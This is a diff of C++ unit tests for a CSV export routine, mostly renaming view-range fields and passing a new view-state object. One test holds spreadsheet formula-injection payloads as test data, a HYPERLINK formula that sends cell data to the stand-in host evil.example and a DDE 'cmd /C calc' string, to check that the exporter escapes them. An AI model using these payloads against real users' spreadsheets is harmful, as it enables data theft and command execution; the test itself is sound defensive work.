@@ -51,8 +51,8 @@ std::unique_ptr<TRecording> Sample() {
                      {QString(), 2},
                      {QStringLiteral("A0003.WAV"), 3},
                      {QStringLiteral("Czweiter"), 3}};
-    rec->ViewFrom = 0;
-    rec->ViewTo = 4;
+    rec->SavedViewFrom = 0;
+    rec->SavedViewTo = 4;
     return rec;
 }
 
@@ -202,7 +202,7 @@ TEST(CsvExport, FormulasInNamesAndCommentsStayText) {
     rec.Channels.push_back(std::move(k));
     rec.Comments = {{QStringLiteral("C=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"), 0},
                     {QStringLiteral("C@SUM(A1:A9)"), 1}};
-    rec.ViewTo = 1;
+    rec.SavedViewTo = 1;
     EXPECT_EQ(Csv(rec, CsvAllOf(rec)).toStdString(),
               "Time;\"'=cmd|' /C calc'!A0\";Comment\r\n"
               "2024-03-04T12:00:00.000;-2,5;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"\r\n"
@@ -222,8 +222,9 @@ TEST(CsvExport, ConvertedChannelIsRoundedAsTheWorkbookHasIt) {
     }
     k->ValuesChanged();
     rec.Channels.push_back(std::move(k));
-    rec.SelectedChannel = 0;
-    ASSERT_EQ(ConvertTeslaGauss(rec), 'b');
+    TViewState view;
+    view.SelectedChannel = 0;
+    ASSERT_EQ(ConvertTeslaGauss(rec, view), 'b');
     CsvExportOptions opt = CsvAllOf(rec);
     opt.Decimal = u'.';
     const QList<QByteArray> lines = Csv(rec, opt).split('\n');
